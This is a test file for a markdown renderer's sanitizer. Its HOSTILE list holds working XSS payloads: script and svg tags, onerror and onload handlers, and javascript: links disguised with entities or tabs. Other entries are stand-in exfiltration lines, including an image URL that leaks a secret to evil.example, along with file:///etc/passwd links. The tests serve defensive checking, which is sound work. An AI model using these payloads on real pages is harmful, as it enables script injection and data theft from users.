import { beforeAll, describe, expect, it } from 'vitest';
import {
  currentHighlighter,
  hasCodeFence,
  highlighterReady,
  isLinkAddress,
  loadHighlighter,
  loadRenderer,
  renderMarkdown,
  splitBlocks,
} from './markdown';

beforeAll(() => loadRenderer());

function dom(html: string): HTMLElement {
  const div = document.createElement('div');
  div.innerHTML = html;
  return div;
}

// Each must render without markup that runs script, without a navigating link and without any
// address the page would fetch.
const HOSTILE: [string, string][] = [
  ['script tag', '<script>window.__pwned = 1</script>hello'],
  ['img onerror', '<img src=x onerror="window.__pwned=1">'],
  ['javascript link', '[click](javascript:alert(1))'],
  ['javascript link in caps and spaces', '[click]( JaVaScRiPt:alert(1) )'],
  ['entity-hidden scheme', '[click](&#106;avascript:alert(1))'],
  ['entity-hidden colon', '[click](javascript&colon;alert(1))'],
  ['tab inside scheme', '[click](java\tscript:alert(1))'],
  ['custom scheme', '[open](zelvik://settings) and [x](vscode://file/etc/passwd)'],
  ['file link', '[passwd](file:///etc/passwd)'],
  ['data html link', '[x](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)'],
  ['svg with script', '<svg onload=alert(1)><script>alert(1)</script></svg>'],
  ['svg data image', '![x](data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+)'],
  ['remote image', '![secret](https://evil.example/leak?d=SECRET)'],
  ['http image', '![t](http://evil.example/t.png "title")'],
  ['autolink javascript', '<javascript:alert(1)>'],
  ['reference link', '[a][r]\n\n[r]: javascript:alert(1)'],
  ['iframe', '<iframe src="https://evil.example"></iframe>'],
  ['style tag', '<style>body{background:url(https://evil.example/x)}</style>'],
  ['link with onclick attribute text', '[a](https://ok.example "x\\" onclick=\\"alert(1)")'],
];

describe('renderMarkdown on hostile input', () => {
  it.each(HOSTILE)('%s', (_name, source) => {
    const root = dom(renderMarkdown(source));
    expect(root.querySelector('script, iframe, svg, style, object, embed, form, input')).toBeNull();
    for (const el of root.querySelectorAll('*')) {
      for (const attr of el.getAttributeNames()) expect(attr.startsWith('on'), `${el.tagName} ${attr}`).toBe(false);
    }
    for (const a of root.querySelectorAll('[href]')) expect(a.getAttribute('href')).toMatch(/^https?:\/\//);
    for (const img of root.querySelectorAll('img')) expect(img.getAttribute('src')).toMatch(/^data:image\/(png|jpe?g|gif|webp|bmp);/);
    expect(root.querySelector('[src^="http"], [style*="url"]')).toBeNull();
  });

  it('shows a remote image as a link with its text and never as an image', () => {
    const root = dom(renderMarkdown('![the chart](https://cdn.example/c.png)'));
    expect(root.querySelector('img')).toBeNull();
    const a = root.querySelector('a')!;
    expect(a.getAttribute('href')).toBe('https://cdn.example/c.png');
    expect(a.textContent).toContain('the chart');
  });

  it('shows raster data images', () => {
    const src = 'data:image/png;base64,iVBORw0KGgo=';
    const root = dom(renderMarkdown(`![dot](${src})`));
    expect(root.querySelector('img')?.getAttribute('src')).toBe(src);
  });

  it('keeps the text of a refused link and marks allowed links as external', () => {
    const root = dom(renderMarkdown('[bad](javascript:alert(1)) and [good](https://example.com/a?b=1)'));
    const links = root.querySelectorAll('a');
    expect(links).toHaveLength(1);
    expect(links[0]!.getAttribute('data-external')).toBe('1');
    expect(root.textContent).toContain('bad');
  });

  it('survives very long lines and deep nesting', () => {
    const long = 'x'.repeat(200_000);
    expect(renderMarkdown(long).length).toBeGreaterThan(200_000);
    const nested = Array.from({ length: 400 }, (_, i) => `${'  '.repeat(i)}- item ${i}`).join('\n');
    const root = dom(renderMarkdown(nested));
    expect(root.textContent).toContain('item 0');
  });

  it('keeps HTML entities as text', () => {
    const root = dom(renderMarkdown('a &lt;b&gt; &amp; <b>bold</b>'));
    expect(root.querySelector('b')).toBeNull();
    expect(root.textContent).toContain('<b>bold</b>');
  });
});

describe('code blocks', () => {
  it('get a copy button and, once the highlighter is loaded, highlighting', async () => {
    const source = '```python\ndef f():\n    return "<x>"\n```';
    expect(hasCodeFence(source)).toBe(true);
    const plain = dom(renderMarkdown(source, { copy: '复制' }));
    expect(plain.querySelector('button[data-copy]')?.textContent).toBe('复制');
    expect(plain.querySelector('pre code')?.textContent).toContain('return "<x>"');
    await loadHighlighter();
    expect(highlighterReady()).toBe(true);
    const lit = dom(renderMarkdown(source));
    expect(lit.querySelector('pre code .hljs-keyword')?.textContent).toBe('def');
    expect(lit.querySelector('pre code')?.textContent).toContain('return "<x>"');
  });

  it('load each language with the first fence that names it, and no other', async () => {
    expect(hasCodeFence('```python\nx = 1\n```')).toBe(true);
    await loadHighlighter();
    expect(currentHighlighter()?.listLanguages()).toEqual(['python']);
    // A fence in a language not loaded yet: the highlighter is not ready for it until it is.
    const go = '~~~go\nfunc main() {}\n~~~';
    expect(hasCodeFence(go)).toBe(true);
    expect(highlighterReady()).toBe(false);
    await loadHighlighter();
    expect(highlighterReady()).toBe(true);
    expect(currentHighlighter()?.listLanguages().sort()).toEqual(['go', 'python']);
    expect(dom(renderMarkdown(go)).querySelector('pre code .hljs-keyword')?.textContent).toBe('func');
    // An alias loads the language it names; a language the page does not carry loads nothing.
    hasCodeFence('```ts\nconst a = 1;\n```\n\n```haskell\nmain = pure ()\n```');
    await loadHighlighter();
    expect(currentHighlighter()?.listLanguages().sort()).toEqual(['go', 'python', 'typescript']);
  });
});

describe('isLinkAddress', () => {
  it.each([
    ['https://a.example', true],
    ['http://127.0.0.1:8080/x', true],
    ['  https://a.example  ', true],
    ['javascript:alert(1)', false],
    ['mailto:a@b.c', false],
    ['//evil.example', false],
    ['file:///etc', false],
  ])('%s → %s', (url, ok) => expect(isLinkAddress(url)).toBe(ok));
});

describe('splitBlocks', () => {
  it('splits at blank lines, never inside a fence, and keeps indented continuations', () => {
    const text = 'para one\nstill one\n\n```js\na\n\nb\n```\n\n- item\n\n  more of item\n\n# head';
    expect(splitBlocks(text)).toEqual(['para one\nstill one\n', '```js\na\n\nb\n```\n', '- item\n\n  more of item\n', '# head']);
    expect(splitBlocks(text).join('\n')).toBe(text);
    expect(splitBlocks('~~~\nx\n\n```\n\ny\n~~~\n\nz')).toEqual(['~~~\nx\n\n```\n\ny\n~~~\n', 'z']);
  });
});
